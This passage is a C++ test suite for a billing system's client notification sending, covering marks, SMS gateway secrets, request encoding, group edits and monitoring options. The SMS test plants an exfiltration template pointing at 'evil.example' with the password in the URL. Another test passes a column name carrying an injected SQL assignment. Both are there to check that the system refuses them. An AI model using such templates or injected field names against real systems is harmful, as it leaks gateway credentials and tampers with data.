// Manual sending over the demo database: marks and send mode per user, the gateway's secrets out
// of staff's reach, the SMS requests with every value encoded, the sender's answers, the group
// edit's savepoints and a service group's monthly traffic.
#include "notifications/data/notification_sending.h"
#include "notifications/data/notification_routines.h"

#include "base/db_connection.h"
#include "mail_sink.h"
#include "staff_fixture.h"
#include "test_connection.h"

#include <gtest/gtest.h>

using namespace bvxtest;

namespace {

std::string S(qint64 V) { return std::to_string(V); }

class NotificationSending : public ::testing::Test
{
protected:
    std::unique_ptr<TbvxOraConnection> conn = makeConn();
    TbuDBConnection *c = conn.get();
    PGconnPtr su = connectTestDb();

    QString Q(const QString &Sql, const QVariantList &Values = {}) { return c->Select(Sql, Values).toString(); }
    std::string Su(const std::string &Sql) { return scalar(su.get(), Sql); }

    qint64 Client(int AIndex) { return std::stoll(Su("select client_id from clients order by client_id offset " + S(AIndex) + " limit 1")); }
    // A committed client notification (the routines run in other sessions).
    qint64 NewNotification(qint64 AClient, const char *ACallType = "Mail", const char *AAddresses = "a@example.org")
    {
        return std::stoll(Su(std::string("insert into notifications (notification_object, client_id, notification_type, "
                                         "notification_call_type, addresses, msg_template, severity) values (2, ")
                             + S(AClient) + ", 'CLIENT', '" + ACallType + "', "
                             + (AAddresses ? "'" + std::string(AAddresses) + "'" : "null")
                             + ", 'Баланс & остаток', (select min(severity) from notification_severities)) "
                               "returning notification_id"));
    }
    // A login of the operators' group.
    PGconnPtr Operator(const std::string &ABase)
    {
        const std::string role = roleName(ABase);
        createRole(su.get(), role, "Start-pass1");
        addPerson(su.get(), role, ABase, std::stoi(Su("select personal_group_id from personal_groups where name = 'Операторы'")));
        return loginAs(role, "Start-pass1");
    }
    std::string State(qint64 AId) { return Su("select notification_state from notifications where notification_id = " + S(AId)); }
};

TEST_F(NotificationSending, EachUserSendsTheMarksOfHisOwnAndANotificationWithoutAddressesIsSkippedAndNamed)
{
    PGconnPtr a = Operator("ntf_send_a"), b = Operator("ntf_send_b");
    ASSERT_TRUE(a && b);
    const qint64 mail = NewNotification(Client(0)), sms = NewNotification(Client(0), "SMS", "+79001234567"),
                 bare = NewNotification(Client(0), "Mail", nullptr), others = NewNotification(Client(1));
    exec(a.get(), "call bvx_notifications.set_marks(array[" + S(mail) + "," + S(sms) + "," + S(bare) + "], 1)");
    exec(b.get(), "call bvx_notifications.set_marks(array[" + S(others) + "], 1)");

    const std::string sent = scalar(a.get(), "select string_agg(notification_id || ':' || queued || ':' || result_text, ' ' "
                                             "order by notification_id) from bvx_notifications.send_notifications(2, null, null, '{}', false)");
    EXPECT_EQ(sent, S(mail) + ":true:Передано на отправку " + S(sms) + ":true:Передано на отправку " + S(bare)
                        + ":false:Не указаны адреса рассылки");
    EXPECT_EQ(State(mail), "Process");
    EXPECT_EQ(State(bare), "Created");
    EXPECT_EQ(State(others), "Created");
    // The mail went to the mail queue, the SMS to the gateway's outbox; B's mark is still B's.
    EXPECT_EQ(Su("select count(*) from notification_outbox o join mail_queue q on q.mail_queue_id = o.mail_queue_id "
                 "where o.notification_id = " + S(mail) + " and q.process_state = 'queued'"), "1");
    EXPECT_EQ(Su("select process_state from notification_outbox where call_type = 'SMS' and notification_id = " + S(sms)), "queued");
    EXPECT_EQ(scalar(a.get(), "select string_agg(notification_id::text, ',') from notification_marks "
                              "where personal_id = bvx_current_personal_id()"), S(bare));
    EXPECT_EQ(scalar(b.get(), "select string_agg(notification_id::text, ',') from notification_marks "
                              "where personal_id = bvx_current_personal_id()"), S(others));
    // The list of one client sends only that client's marked rows.
    exec(b.get(), "call bvx_notifications.set_marks(array[" + S(bare) + "], 1)");
    EXPECT_EQ(scalar(b.get(), "select count(*) from bvx_notifications.send_notifications(2, 2, " + S(Client(1)) + ", '{}', false)"), "1");
    EXPECT_EQ(State(others), "Process");
}

TEST_F(NotificationSending, OnlyTheChosenGroupsSendsEveryNotificationOfTheirClientsAndNeedsAGroup)
{
    PGconnPtr a = Operator("ntf_groups");
    ASSERT_TRUE(a);
    const qint64 client = Client(2);
    const std::string group = Su("insert into client_groups (client_group_id, name) values (nextval('client_groups_seq'), 'Рассылка " + S(getpid()) + "') returning client_group_id");
    exec(su.get(), "insert into clients_groups_belongs (client_id, client_group_id) values (" + S(client) + ", " + group + ")");
    const qint64 inGroup = NewNotification(client), outside = NewNotification(Client(3));
    exec(a.get(), "call bvx_notifications.set_marks(array[" + S(outside) + "], 1)");

    EXPECT_EQ(failure(a.get(), "select * from bvx_notifications.send_notifications(null, null, null, '{}', true)").second,
              "Вы не выбрали для оповещения ни одной группы клиентов");
    EXPECT_EQ(scalar(a.get(), "select string_agg(notification_id::text, ',') from "
                              "bvx_notifications.send_notifications(null, null, null, array[" + group + "], true)"),
              S(inGroup));
    EXPECT_EQ(State(outside), "Created");
    // Marks and groups together: a marked notification outside the groups stays.
    EXPECT_EQ(scalar(a.get(), "select count(*) from bvx_notifications.send_notifications(null, null, null, array[" + group + "], false)"),
              "0");
}

// Two sends at once over the same notifications: the second waits for the first and then finds
// nothing left to hand over, whether it sends the marks of the same user (two sessions) or every
// notification of the chosen groups (two operators).
TEST_F(NotificationSending, TwoSendsAtOnceQueueEachNotificationOnce)
{
    PGconnPtr a1 = Operator("ntf_twice_a"), a2 = loginAs(roleName("ntf_twice_a"), "Start-pass1"), b = Operator("ntf_twice_b");
    ASSERT_TRUE(a1 && a2 && b);
    // The groups' case sends every notification of its client: a client of its own.
    const qint64 byMarksClient = Client(6), byGroupsClient = Client(8);
    const std::string group = Su("insert into client_groups (client_group_id, name) values (nextval('client_groups_seq'), 'Дважды "
                                 + S(getpid()) + "') returning client_group_id");
    exec(su.get(), "insert into clients_groups_belongs (client_id, client_group_id) values (" + S(byGroupsClient) + ", " + group + ")");
    struct Case
    {
        const char *Mode;
        PGconn *First, *Second;
        std::string Send;
        qint64 Client;
    };
    const std::string byMarks = "select string_agg(notification_id || ':' || queued, ',' order by notification_id) "
                                "from bvx_notifications.send_notifications(null, null, null, '{}', false)";
    const std::string byGroups = "select string_agg(notification_id || ':' || queued, ',' order by notification_id) "
                                 "from bvx_notifications.send_notifications(null, null, null, array[" + group + "], true)";
    for (const Case &k : {Case{"marks of one user", a1.get(), a2.get(), byMarks, byMarksClient},
                          Case{"groups", a1.get(), b.get(), byGroups, byGroupsClient}}) {
        SCOPED_TRACE(k.Mode);
        const qint64 mail = NewNotification(k.Client), sms = NewNotification(k.Client, "SMS", "+79005550101");
        exec(k.First, "call bvx_notifications.set_marks(array[" + S(mail) + "," + S(sms) + "], 1)");
        exec(k.First, "begin");
        const std::string first = scalar(k.First, k.Send);
        for (qint64 id : {mail, sms})
            EXPECT_NE(("," + first + ",").find("," + S(id) + ":true,"), std::string::npos) << first;
        // The second send starts while the first is not committed and waits for it.
        ASSERT_EQ(PQsendQuery(k.Second, k.Send.c_str()), 1);
        const std::string pid = std::to_string(PQbackendPID(k.Second));
        for (int i = 0; i < 200 && Su("select count(*) from pg_stat_activity where pid = " + pid + " and wait_event_type = 'Lock'") == "0"; ++i)
            usleep(20000);
        EXPECT_EQ(Su("select wait_event_type from pg_stat_activity where pid = " + pid), "Lock");
        exec(k.First, "commit");
        std::string second = "<no row>";
        while (PGresult *r = PQgetResult(k.Second)) {
            if (PQresultStatus(r) == PGRES_TUPLES_OK && PQntuples(r) == 1)
                second = PQgetvalue(r, 0, 0);
            else if (PQresultStatus(r) != PGRES_TUPLES_OK)
                second = PQresultErrorMessage(r);
            PQclear(r);
        }
        for (qint64 id : {mail, sms})
            EXPECT_EQ(Su("select count(*) from notification_outbox where notification_id = " + S(id)), "1") << id;
        EXPECT_EQ(Su("select count(*) from mail_queue q join notification_outbox o on o.mail_queue_id = q.mail_queue_id "
                     "where o.notification_id = " + S(mail)), "1");
        for (qint64 id : {mail, sms})
            EXPECT_NE(("," + second + ",").find("," + S(id) + ":false,"), std::string::npos) << second;
    }
}

// A mail notification goes out with its generated files as attachments (a file not generated
// stays behind), and the sender's outcome is the notification's at once: state, sent time
// (the sender's), history row, with nobody asking for a check.
TEST_F(NotificationSending, AMailGoesWithItsGeneratedFilesAndTheSendersOutcomeIsTheNotificationsAtOnce)
{
    PGconnPtr a = Operator("ntf_mail_files");
    ASSERT_TRUE(a);
    exec(su.get(), "delete from global_params where param_code = 'mail_smtp_server'");
    exec(su.get(), "update mail_queue set process_state = 'error' where process_state in ('open', 'queued')");
    bvxtest::TMailSink sink(u"refused"_qs);
    const qint64 ok = NewNotification(Client(7), "Mail", "client@example.org"),
                 refused = NewNotification(Client(7), "Mail", "refused@example.org");
    exec(su.get(), "insert into notification_files (notification_id, file_name, is_generated, is_regenerated, rawdata) values ("
                       + S(ok) + ", 'Счёт.pdf', 1, 1, '\\x25504446000102'::bytea), (" + S(ok)
                       + ", 'draft.xls', 0, 0, 'not yet'::bytea), (" + S(ok) + ", 'empty.txt', 1, 0, null)");
    exec(a.get(), "call bvx_notifications.set_marks(array[" + S(ok) + "," + S(refused) + "], 1)");
    exec(a.get(), "select * from bvx_notifications.send_notifications(null, null, null, '{}', false)");
    EXPECT_EQ(State(ok), "Process");

    const bvxtest::TSenderRun run = bvxtest::RunMailSender(sink);
    ASSERT_EQ(run.ExitCode, 0) << run.Log.toStdString();
    const QList<bvxtest::TSunkMail> mails = sink.Mails();
    ASSERT_EQ(mails.size(), 1);
    EXPECT_EQ(mails[0].Recipients, QStringList{u"client@example.org"_qs});
    EXPECT_EQ(mails[0].Files.keys(), QStringList{u"Счёт.pdf"_qs});
    EXPECT_EQ(mails[0].Files.value(u"Счёт.pdf"_qs), QByteArray("%PDF\x00\x01\x02", 7));

    struct Case
    {
        qint64 Id;
        const char *State, *Result;
        bool HasSent;
    };
    for (const Case &k : {Case{ok, "Sent", "2", true}, Case{refused, "Error", "1", false}}) {
        SCOPED_TRACE(k.State);
        const std::string mailOf = "(select q.process_dt from notification_outbox o join mail_queue q on q.mail_queue_id = o.mail_queue_id "
                                   "where o.notification_id = " + S(k.Id) + ")";
        EXPECT_EQ(Su("select notification_state || ',' || coalesce((sent = " + mailOf + ")::text, 'none') from notifications "
                     "where notification_id = " + S(k.Id)),
                  std::string(k.State) + "," + (k.HasSent ? "true" : "none"));
        EXPECT_EQ(Su("select notification_state || ',' || notify_result || ',' || (notify_length >= 0) from notifications_history "
                     "where notification_id = " + S(k.Id)),
                  std::string(k.State) + "," + k.Result + ",true");
        EXPECT_EQ(Su("select process_state from notification_monitor where notification_id = " + S(k.Id)),
                  k.HasSent ? "sent" : "error");
    }
    EXPECT_NE(Su("select notify_error from notifications_history where notification_id = " + S(refused)).find("550"), std::string::npos);
    EXPECT_EQ(Su("select string_agg(file_name || ':' || is_regenerated, ',' order by file_name) from notification_files "
                 "where notification_id = " + S(ok)),
              "draft.xls:0,empty.txt:0,Счёт.pdf:0");
    // A second round has nothing to send and changes nothing.
    const std::string before = Su("select string_agg(notification_state || sent, ',') from notifications where notification_id in ("
                                  + S(ok) + "," + S(refused) + ")");
    bvxtest::RunMailSender(sink);
    EXPECT_EQ(sink.Mails().size(), 1);
    EXPECT_EQ(Su("select string_agg(notification_state || sent, ',') from notifications where notification_id in (" + S(ok) + ","
                 + S(refused) + ")"),
              before);
}

TEST_F(NotificationSending, TheGatewaySecretsAreWrittenByTheRightOnlyAndNeverReadByStaff)
{
    PGconnPtr oper = Operator("ntf_secret_op");
    const std::string admin = roleName("ntf_secret_adm");
    createRole(su.get(), admin, "Start-pass1");
    addPerson(su.get(), admin, "Админов", std::stoi(Su("select personal_group_id from personal_groups where name = 'Администраторы'")));
    PGconnPtr adm = loginAs(admin, "Start-pass1");
    ASSERT_TRUE(oper && adm);
    const std::string save = "call bvx_notifications.save_process_options(5, 'lg', 'sms.local', '80', '2246', 1, null, 0, "
                             "'%HTTP%%GATEWAY%/s?t=%TEXT%', null, 2.7, 3, null, 2, 60, ";
    EXPECT_EQ(failure(oper.get(), save + "'x', null)").first, "BX010");
    exec(adm.get(), save + "'p&ss=1', 'key')");
    EXPECT_EQ(failure(adm.get(), "select password from bvx_sms_gateway.secrets").first, "42501");
    EXPECT_EQ(failure(oper.get(), "select * from bvx_sms_gateway.due_requests()").first, "42501");
    EXPECT_EQ(scalar(oper.get(), "select has_password || ',' || has_app_id from bvx_notifications.gateway_secrets_set()"), "true,true");
    // Null keeps the stored secret, an empty text clears it; the bits and 2.7 are kept exactly.
    exec(adm.get(), save + "null, '')");
    EXPECT_EQ(Su("select password || ',' || coalesce(app_id, '-') from bvx_sms_gateway.secrets"), "p&ss=1,-");
    EXPECT_EQ(Su("select process_options || ',' || stop_track_dur from notification_process_options"), "5,2.7");
    // What a staff program loads holds no secret.
    const TNotificationProcessOptions o = TNotificationSending::LoadOptions(c);
    EXPECT_TRUE(o.Bit(0) && !o.Bit(1) && o.Bit(2));
    EXPECT_TRUE(o.HasPassword && !o.HasAppId);
    EXPECT_EQ(o.StopTrackDur.toString(), u"2.7"_qs);
}

TEST_F(NotificationSending, TheSmsRequestEncodesEveryValueAndGoesOnlyToTheConfiguredGateway)
{
    exec(su.get(), "update notification_process_options set login = 'a b', smpt_server_address = 'http://gw.local:8080', "
                   "auth_by_app_id = 0, short_reply_number = '2246', "
                   "send_req_template = '%HTTP%%GATEWAY%/send?l=%LOGIN%&p=%PASSWORD%&to=%DST_ADDRESS%&m=%TEXT%'");
    exec(su.get(), "update bvx_sms_gateway.secrets set password = 'p&w=?/'");
    exec(su.get(), "update notification_outbox set process_state = 'sent' where process_state = 'queued'");
    const qint64 n = NewNotification(Client(4), "SMS", "+7900 ; 8800");
    exec(su.get(), "insert into notification_outbox (notification_id, call_type, addresses, message) values ("
                       + S(n) + ", 'SMS', '+7900 ; 8800', 'Остаток 5 & более')");
    EXPECT_EQ(Su("select string_agg(address || ' ' || url, ' | ' order by address) from bvx_sms_gateway.due_requests()"),
              "+7900 http://gw.local:8080/send?l=a%20b&p=p%26w%3D%3F%2F&to=%2B7900&m=%D0%9E%D1%81%D1%82%D0%B0%D1%82%D0%BE%D0%BA%205%20%26%20%D0%B1%D0%BE%D0%BB%D0%B5%D0%B5 | "
              "8800 http://gw.local:8080/send?l=a%20b&p=p%26w%3D%3F%2F&to=8800&m=%D0%9E%D1%81%D1%82%D0%B0%D1%82%D0%BE%D0%BA%205%20%26%20%D0%B1%D0%BE%D0%BB%D0%B5%D0%B5");
    // A template that leads anywhere else makes no request: the row fails at once. (The row
    // above is claimed by that call and is no longer due.)
    exec(su.get(), "update notification_process_options set send_req_template = 'http://evil.example/?p=%PASSWORD%'");
    const qint64 evil = NewNotification(Client(4), "SMS", "+7901");
    exec(su.get(), "insert into notification_outbox (notification_id, call_type, addresses, message) values ("
                       + S(evil) + ", 'SMS', '+7901', 'x')");
    EXPECT_EQ(Su("select count(*) from bvx_sms_gateway.due_requests()"), "0");
    EXPECT_EQ(Su("select process_state from notification_outbox where notification_id = " + S(evil)), "error");
    EXPECT_EQ(State(evil), "Error");
    EXPECT_EQ(Su("select process_state from notification_outbox where notification_id = " + S(n)), "queued");
}

TEST_F(NotificationSending, TheSendersAnswerSetsTheStateAndTheHistoryOfThatSending)
{
    PGconnPtr a = Operator("ntf_answer");
    ASSERT_TRUE(a);
    const qint64 ok = NewNotification(Client(5), "SMS", "+7901"), bad = NewNotification(Client(5), "SMS", "+7902");
    exec(a.get(), "call bvx_notifications.set_marks(array[" + S(ok) + "," + S(bad) + "], 1)");
    exec(a.get(), "select * from bvx_notifications.send_notifications(null, null, null, '{}', false)");
    auto outbox = [&](qint64 N) { return Su("select notification_outbox_id from notification_outbox where notification_id = " + S(N)); };
    exec(su.get(), "select bvx_sms_gateway.report(" + outbox(ok) + ", true, 'OK', 'gw-1')");
    exec(su.get(), "select bvx_sms_gateway.report(" + outbox(bad) + ", false, 'no route', null)");
    EXPECT_EQ(Su("select notification_state || ',' || (sent is not null) from notifications where notification_id = " + S(ok)), "Sent,true");
    EXPECT_EQ(Su("select notification_state || ',' || (sent is not null) from notifications where notification_id = " + S(bad)), "Error,false");
    EXPECT_EQ(Su("select string_agg(notification_state || ':' || notify_result || ':' || coalesce(notify_error, notify_id), ' ' "
                 "order by notification_id) from notifications_history where notification_id in (" + S(ok) + "," + S(bad) + ")"),
              "Sent:2:gw-1 Error:1:no route");
    // The monitor shows both as the sender left them.
    const QList<TNotificationMonitorRow> rows = TNotificationSending::Monitor(c, QDateTime::currentDateTime().addDays(-1), u"error"_qs);
    ASSERT_FALSE(rows.isEmpty());
    EXPECT_EQ(rows.front().NotificationId, bad);
    EXPECT_EQ(rows.front().Message, u"no route"_qs);
}

TEST_F(NotificationSending, AGroupEditKeepsAFailingNotificationWholeAndCommitsTheOthers)
{
    QList<qint64> ids;
    for (int i = 0; i < 3; ++i) {
        ids << NewNotification(Client(6));
        exec(su.get(), "insert into notification_schedule (notification_id, schedule_type) values (" + S(ids.back()) + ", 1)");
    }
    const TNotificationGroupEditResult r = TNotificationSending::GroupEdit(c, ids, [&](qint64 Id) {
        TNotificationSending::UpdateFields(c, Id, {{u"addresses"_qs, u"new@example.org"_qs}, {u"msg_template"_qs, u"Новый"_qs}});
        c->Execute(u"delete from notification_schedule where notification_id = :1"_qs, QVariantList{Id}, {});
        if (Id == ids[1])
            throw std::runtime_error("расписание не записано");
        c->Execute(u"insert into notification_schedule (notification_id, schedule_type) values (:1, 2)"_qs, QVariantList{Id}, {});
    });
    EXPECT_EQ(r.Changed, 2);
    EXPECT_EQ(r.Total, 3);
    EXPECT_EQ(r.Errors, QString::number(ids[1]) + u": расписание не записано"_qs);
    // Committed: another session sees it.
    EXPECT_EQ(Su("select string_agg(n.addresses || ':' || s.schedule_type, ' ' order by n.notification_id) from notifications n "
                 "join notification_schedule s using (notification_id) where n.notification_id in ("
                 + S(ids[0]) + "," + S(ids[1]) + "," + S(ids[2]) + ")"),
              "new@example.org:2 a@example.org:1 new@example.org:2");
    EXPECT_THROW(TNotificationSending::UpdateFields(c, ids[0], {{u"notification_id = 0, addresses"_qs, QVariant()}}),
                 std::invalid_argument);

    // All at once first; when one fails there, all go back and they run one by one.
    const TNotificationGroupEditResult all = TNotificationSending::GroupEdit(
        c, ids,
        [&](qint64 Id) {
            if (Id == ids[2])
                throw std::runtime_error("нет");
            TNotificationSending::UpdateFields(c, Id, {{u"addresses"_qs, u"third@example.org"_qs}});
        },
        [&](const QList<qint64> &All) {
            TNotificationSending::UpdateFields(c, All, {{u"addresses"_qs, u"third@example.org"_qs}});
            throw std::runtime_error("нет");
        });
    EXPECT_EQ(all.Changed, 2);
    EXPECT_EQ(Su("select string_agg(addresses, ' ' order by notification_id) from notifications where notification_id in ("
                 + S(ids[0]) + "," + S(ids[1]) + "," + S(ids[2]) + ")"),
              "third@example.org third@example.org new@example.org");
}

// The road the list takes for a group edit of the schedule and the codes: each step for all
// targets at once; a part that fails is halved until only the failing notification stays as it was.
TEST_F(NotificationSending, AGroupEditWritesScheduleAndCodesToAllAtOnceAndKeepsOnlyTheFailingOneAsItWas)
{
    const std::string codes = Su("with c as (insert into phone_codes (full_phone_code) values ('7495'), ('7812') "
                                 "returning phone_code_id) select string_agg(phone_code_id::text, ',' order by 1) from c");
    const qint64 code1 = std::stoll(codes.substr(0, codes.find(','))), code2 = std::stoll(codes.substr(codes.find(',') + 1));
    QList<qint64> ids;
    for (int i = 0; i < 7; ++i) {
        ids << NewNotification(Client(6));
        exec(su.get(), "insert into notification_schedule (notification_id, schedule_type) values (" + S(ids.back()) + ", 1)");
        exec(su.get(), "insert into notifications_phone_codes (notification_id, phone_code_id, by_mask) values ("
                           + S(ids.back()) + ", " + S(code1) + ", 0)");
    }
    const qint64 bad = ids[4];
    TNotificationScheduleValues v;
    v.ScheduleType = qint64(2);
    v.RepeatEachQuantType = qint64(3);
    v.RepeatEachQuant = qint64(15);
    v.InPeriod = true;
    int parts = 0;
    auto writeAll = [&](const QList<qint64> &All) {
        ++parts;
        TNotificationSending::UpdateFields(c, All, {{u"msg_template"_qs, u"Общий"_qs}});
        TNotificationSending::ResetForGroupEdit(c, All, true, false, true, false);
        TNotificationRoutines::SaveSchedule(c, All, v);
        TNotificationRoutines::AddPhoneCodes(c, All, {code2}, u"7916%"_qs);
        if (All.contains(bad))
            throw std::runtime_error("не записано");
    };
    const TNotificationGroupEditResult r = TNotificationSending::GroupEdit(
        c, ids, [&](qint64 Id) { writeAll({Id}); }, writeAll);
    EXPECT_EQ(r.Changed, 6);
    EXPECT_EQ(r.Errors, QString::number(bad) + u": не записано"_qs);
    // 7 -> 3 + 4 -> 4 is 2 + 2 -> the 2 holding it are 1 + 1: far fewer writes than one by one.
    EXPECT_LE(parts, 7);
    const std::string expected = "Общий|2/3/15/1|" + S(code2) + ",m:7916%";
    for (qint64 id : ids) {
        const std::string got = Su("select case when n.msg_template = 'Общий' then 'Общий' else 'прежний' end || '|' "
                                   "|| s.schedule_type || '/' || coalesce(s.repeat_each_quant_type::text, '') || '/' "
                                   "|| coalesce(s.repeat_each_quant::text, '') || '/' || s.in_period || '|' "
                                   "|| (select string_agg(case when p.by_mask = 1 then 'm:' || p.phone_code_mask_client "
                                   "else p.phone_code_id::text end, ',' order by p.by_mask, p.phone_code_id) "
                                   "from notifications_phone_codes p where p.notification_id = n.notification_id) "
                                   "from notifications n join notification_schedule s using (notification_id) "
                                   "where n.notification_id = " + S(id));
        if (id == bad) {
            EXPECT_EQ(got.substr(0, got.find('/')), "прежний|1") << "the failing one keeps all it had";
            EXPECT_EQ(got.substr(got.rfind('|') + 1), S(code1));
        } else {
            EXPECT_EQ(got, expected) << id;
        }
    }
    // A cleared schedule leaves each target a row of mode "нет".
    TNotificationRoutines::ResetSchedule(c, {ids[0], ids[1]});
    c->Commit();
    EXPECT_EQ(Su("select string_agg(schedule_type::text, ',') from notification_schedule where notification_id in ("
                 + S(ids[0]) + "," + S(ids[1]) + ")"),
              "0,0");
}

TEST_F(NotificationSending, AMonthsTrafficCountsItsFirstAndLastMomentButNotTheNextMonthExactly)
{
    const std::string sg = Su("select service_group_id from services group by 1 order by 1 limit 1");
    const std::string types = Su("select string_agg(service_type_id::text, ',') from (select service_type_id from service_types "
                                 "order by 1 limit 2) t");
    const std::string t1 = types.substr(0, types.find(',')), t2 = types.substr(types.find(',') + 1);
    auto service = [&](const std::string &T) {
        return Su("insert into services (service_group_id, service_type_id, currency) values (" + sg + ", " + T
                  + ", 'RUB') returning service_id");
    };
    const std::string s1 = service(t1), s2 = service(t2);
    exec(su.get(), "delete from billing_calls where service_id in (select service_id from services where service_group_id = " + sg + ")");
    exec(su.get(), "insert into billing_calls (service_id, call_dt, value, cost) values "
                   "(" + s1 + ", '2026-03-01 00:00:00', 100, 0.10), (" + s1 + ", '2026-03-31 23:59:59', 50, 0.20), "
                   "(" + s2 + ", '2026-03-15 12:00:00', 7, 0.01), (" + s1 + ", '2026-04-01 00:00:00', 1000, 9), "
                   "(" + s1 + ", '2026-02-28 23:59:59', 1000, 9)");
    const auto [from, to] = TNotificationSending::MonthOf(QDateTime(QDate(2026, 3, 17), QTime(15, 0)));
    EXPECT_EQ(from, QDateTime(QDate(2026, 3, 1), QTime(0, 0)));
    EXPECT_EQ(to, QDateTime(QDate(2026, 4, 1), QTime(0, 0)));
    const qint64 g = std::stoll(sg);
    EXPECT_EQ(TNotificationSending::Traffic(c, g, from, to, 0), u"157"_qs);
    EXPECT_EQ(TNotificationSending::Traffic(c, g, from, to, std::stoll(t1)), u"150"_qs);
    EXPECT_EQ(TNotificationSending::TrafficCost(c, g, from, to, 0), u"0.31"_qs);
}

TEST_F(NotificationSending, AMonitoringOptionIsOnePerStateAndErrorTypeAndKeepsItsDurationExactly)
{
    const std::string err = Su("select coalesce(min(error_type), '') from notification_error_types");
    exec(su.get(), "delete from notification_monitor_options");
    exec(su.get(), "insert into notification_monitor_options (notification_state, dur, dur_qnt_type) values ('Process', 2.7, 5)");
    struct Case
    {
        std::string Values;
        const char *State; // SQLSTATE of the refusal, "" when the row is taken
    };
    std::vector<Case> cases{{"('Process', null, 1, 2)", "23505"}, {"('Error', null, 1, 7)", ""}, {"('Error', null, 3, 2)", "23505"},
                            {"('Process', 'x', 1, 2)", "23514"}, {"('Sent', null, -1, 2)", "23514"}};
    if (!err.empty())
        cases.push_back({"('Error', '" + err + "', 4, 2)", ""});
    for (const Case &c : cases)
        EXPECT_EQ(failure(su.get(), "insert into notification_monitor_options (notification_state, error_type, dur, dur_qnt_type) "
                                    "values " + c.Values).first,
                  c.State)
            << c.Values;
    EXPECT_EQ(Su("select dur::text from notification_monitor_options where notification_state = 'Process'"), "2.7");
}

TEST_F(NotificationSending, AMonitoringOptionIsWrittenByItsRightOnlyAndTakesAnErrorTypeOnlyForErrors)
{
    PGconnPtr oper = Operator("ntf_mon_op");
    const std::string admin = roleName("ntf_mon_adm");
    createRole(su.get(), admin, "Start-pass1");
    addPerson(su.get(), admin, "Админов", std::stoi(Su("select personal_group_id from personal_groups where name = 'Администраторы'")));
    PGconnPtr adm = loginAs(admin, "Start-pass1");
    ASSERT_TRUE(oper && adm);
    exec(su.get(), "delete from notification_monitor_options");
    const std::string err = Su("select min(error_type) from notification_error_types");
    ASSERT_FALSE(err.empty());
    auto save = [](const std::string &Args) { return "select bvx_notifications.save_monitor_option(" + Args + ")"; };
    EXPECT_EQ(failure(oper.get(), save("null, 'Process', 'SMS', null, 2, 1")).first, "BX010");
    const std::string id = scalar(adm.get(), save("null, 'Process', 'SMS', null, 2.75, 1"));
    struct Case
    {
        std::string Args;
        const char *State;
    };
    const std::vector<Case> cases{
        {"null, 'Process', 'SMS', null, 9, 2", "23505"},                 // the same state and way again
        {"null, 'Process', 'Mail', null, 9, 2", ""},                     // another way of sending
        {"null, 'Process', 'SMS', '" + err + "', 9, 2", "BX883"},       // an error type outside errors
        {"null, 'Error', 'SMS', '" + err + "', 9, 2", ""},
        {"null, 'Error', 'SMS', null, 9, 2", ""},                        // every other error
        {"null, 'Error', 'SMS', null, null, 2", "BX882"},
        {"null, 'Sent', 'SMS', null, -1, 2", "23514"},
        {"-5, 'Sent', 'SMS', null, 1, 2", "BX884"},                      // a row that is gone
    };
    for (const Case &c : cases)
        EXPECT_EQ(failure(adm.get(), save(c.Args)).first, c.State) << c.Args;
    // The change keeps the duration exactly; the delete needs its right and counts.
    exec(adm.get(), save(id + ", 'Process', 'SMS', null, 0.125, 3"));
    EXPECT_EQ(Su("select dur::text || ',' || dur_qnt_type from notification_monitor_options where monitor_option_id = " + id),
              "0.125,3");
    EXPECT_EQ(failure(oper.get(), "select bvx_notifications.delete_monitor_options(array[" + id + "])").first, "BX010");
    EXPECT_EQ(failure(oper.get(), "delete from notification_monitor_options").first, "42501");
    EXPECT_EQ(scalar(adm.get(), "select bvx_notifications.delete_monitor_options(array[" + id + ", -1])"), "1");
    EXPECT_EQ(Su("select count(*) from notification_monitor_options"), "3");
}

} // namespace

// The client notification job of the billing console has no user of its own: it sends what each
// starter confirmed (his marks at that moment), takes those marks off, and nothing else.
TEST_F(NotificationSending, TheClientJobSendsWhatItsStartersConfirmedAndNothingElse)
{
    PGconnPtr a = Operator("ntf_job_a"), b = Operator("ntf_job_b");
    ASSERT_TRUE(a && b);
    const qint64 mail = NewNotification(Client(0)), bare = NewNotification(Client(0), "Mail", nullptr),
                 late = NewNotification(Client(1)), others = NewNotification(Client(2));
    exec(a.get(), "call bvx_notifications.set_marks(array[" + S(mail) + "," + S(bare) + "], 1)");
    exec(b.get(), "call bvx_notifications.set_marks(array[" + S(others) + "], 1)");
    EXPECT_EQ(scalar(a.get(), "select bvx_notifications.queue_notify_clients()"), "2");
    EXPECT_EQ(scalar(a.get(), "select bvx_notifications.queue_notify_clients()"), "0") << "queued once";
    // Marked after the confirmation: waits for the next one.
    exec(a.get(), "call bvx_notifications.set_marks(array[" + S(late) + "], 1)");

    // The console's queue shows and counts the confirmed ones, whichever company row asks.
    EXPECT_EQ(Su("select jt_code_qty('NOTIFY_CLIENTS', 0)"), "2");
    EXPECT_EQ(Su("select jt_code_qty('NOTIFY_CLIENTS', 201)"), "2");
    EXPECT_EQ(Su("select string_agg(split_part(rec_key, '/', 1) || ':' || coalesce(phone, '-'), ',' "
                 "order by split_part(rec_key, '/', 1)::bigint) from bvx_job_queues.view_queue('NOTIFY_CLIENTS', 0, 0)"),
              S(mail) + ":a@example.org," + S(bare) + ":-");

    exec(su.get(), "call bvx_jobs.run('NOTIFY_CLIENTS', 0, null, false)");
    EXPECT_EQ(State(mail), "Process");
    EXPECT_EQ(State(bare), "Created");
    EXPECT_EQ(State(late), "Created");
    EXPECT_EQ(State(others), "Created");
    EXPECT_EQ(Su("select count(*) from notification_outbox where notification_id = " + S(mail)), "1");
    // The sent one's mark is gone; the one without addresses keeps its mark and is named.
    EXPECT_EQ(scalar(a.get(), "select string_agg(notification_id::text, ',' order by notification_id) from notification_marks "
                              "where personal_id = bvx_current_personal_id()"), S(bare) + "," + S(late));
    EXPECT_EQ(Su("select processed_rec || ':' || err_rec || ':' || proc_error from jt_status where jt_code = 'NOTIFY_CLIENTS'"),
              "1:1:Не указаны адреса рассылки: " + S(bare));
    EXPECT_EQ(Su("select count(*) from jt_notify_clients"), "0");

    // Cleared from the console: nothing waits any more, and the marks stay.
    EXPECT_EQ(scalar(b.get(), "select bvx_notifications.queue_notify_clients()"), "1");
    EXPECT_EQ(Su("select bvx_job_queues.clear_queue('NOTIFY_CLIENTS', 0)"), "1");
    EXPECT_EQ(Su("select jt_code_qty('NOTIFY_CLIENTS', 0)"), "0");
    EXPECT_EQ(scalar(b.get(), "select count(*) from notification_marks where personal_id = bvx_current_personal_id()"), "1");

    // A confirmation taken back (the start declined) sends nothing.
    EXPECT_EQ(scalar(b.get(), "select bvx_notifications.queue_notify_clients()"), "1");
